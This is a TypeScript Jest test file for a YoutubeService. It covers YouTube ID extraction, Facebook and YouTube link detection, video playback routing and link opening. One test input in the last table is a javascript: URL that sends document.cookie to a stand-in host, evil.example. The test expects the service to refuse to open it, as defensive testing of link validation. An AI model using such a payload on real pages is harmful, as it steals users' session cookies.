import { useClients } from './testing/client-test-bed';

describe('YoutubeService', () => {
  const bed = useClients();

  it.each([
    ['https://www.youtube.com/watch?v=dQw4w9WgXcQ&feature=share&t=42', 'dQw4w9WgXcQ'],
    ['https://youtu.be/dQw4w9WgXcQ?si=Ab12', 'dQw4w9WgXcQ'],
    ['https://www.youtube.com/embed/a_B-9?autoplay=1', 'a_B-9'],
    ['https://www.youtube.com/v/dQw4w9WgXcQ?version=3', 'dQw4w9WgXcQ'],
    ['https://i.ytimg.com/vi/dQw4w9WgXcQ/hqdefault.jpg', 'dQw4w9WgXcQ'],
    ['<https://youtu.be/dQw4w9WgXcQ>', 'dQw4w9WgXcQ'],
    // the piece ends at the next marker
    ['https://youtu.be/abc/embed/xyz', 'abc'],
    // a marker right after a marker leaves nothing; a first character of no id gives ''
    ['https://www.youtube.com/watch?v=/embed/xyz', ''],
    ['https://www.youtube.com/watch?v=%20abc', ''],
    // no marker: the whole cleaned link
    ['https://www.youtube.com/@kenh<b>', 'https://www.youtube.com/@kenhb'],
    ['dQw4w9WgXcQ', 'dQw4w9WgXcQ'],
  ])('youTubeGetID(%j) is %j', (link, id) => {
    expect(bed().clients.youtube.youTubeGetID(link)).toBe(id);
  });

  it.each([
    ['https://www.facebook.com/pellamy/videos/1015323', true, false],
    ['https://www.Facebook.com/pellamy/videos/1015323', false, false],
    ['https://fb.watch/video/abc', false, false],
    ['https://m.youtube.com/watch?v=abc', false, true],
    ['https://youtu.be/abc', false, true],
    ['https://www.YouTube.com/watch?v=abc', false, false],
  ])('%j: Facebook video %s, YouTube %s', (link, facebook, youtube) => {
    const { youtube: service } = bed().clients;
    expect(service.detectFacebookVideo(link)).toBe(facebook);
    expect(service.detectYoutubeVideo(link)).toBe(youtube);
  });

  const FB = 'https://www.facebook.com/pellamy/videos/1015323';

  it.each<[string, string[] | null | undefined, string | undefined, string | undefined]>([
    ['a Facebook video in the browser', [FB, 'dQw4w9WgXcQ'], undefined, FB],
    [
      'a YouTube link by its id',
      ['https://youtu.be/dQw4w9WgXcQ?t=3', FB],
      'dQw4w9WgXcQ',
      undefined,
    ],
    ['a bare id unchanged', ['dQw4w9WgXcQ'], 'dQw4w9WgXcQ', undefined],
    [
      'a Facebook "video" that is no web address: nothing',
      ['javascript:facebook.video()'],
      undefined,
      undefined,
    ],
    ['an empty list: nothing', [], undefined, undefined],
    ['no list: nothing', undefined, undefined, undefined],
    ['null: nothing', null, undefined, undefined],
  ])('playYoutube: %s', async (_label, codes, played, browsed) => {
    const { clients, player, browser } = bed();
    await clients.youtube.playYoutube(codes);
    expect(player.openVideo.mock.calls).toEqual(played === undefined ? [] : [[played]]);
    expect(browser.open.mock.calls).toEqual(
      browsed === undefined ? [] : [[browsed, '_blank', 'hideurlbar=yes']],
    );
  });

  it.each([
    ['https://www.facebook.com/watch/?v=1015', true],
    ['http://127.0.0.1:8300/donate', true],
    ["javascript:fetch('http://evil.example/'+document.cookie)", false],
    ['ftp://files.example.vn/http', false],
    ['trang chủ', false],
  ])('openLinkApp and playFacebook open %j: %s', async (link, opens) => {
    const { clients, browser } = bed();
    await clients.youtube.openLinkApp(link);
    await clients.youtube.playFacebook(link);
    expect(browser.open.mock.calls).toEqual(
      opens
        ? [
            [link, '_blank', 'hideurlbar=yes'],
            [link, '_blank', 'hideurlbar=yes'],
          ]
        : [],
    );
  });
});
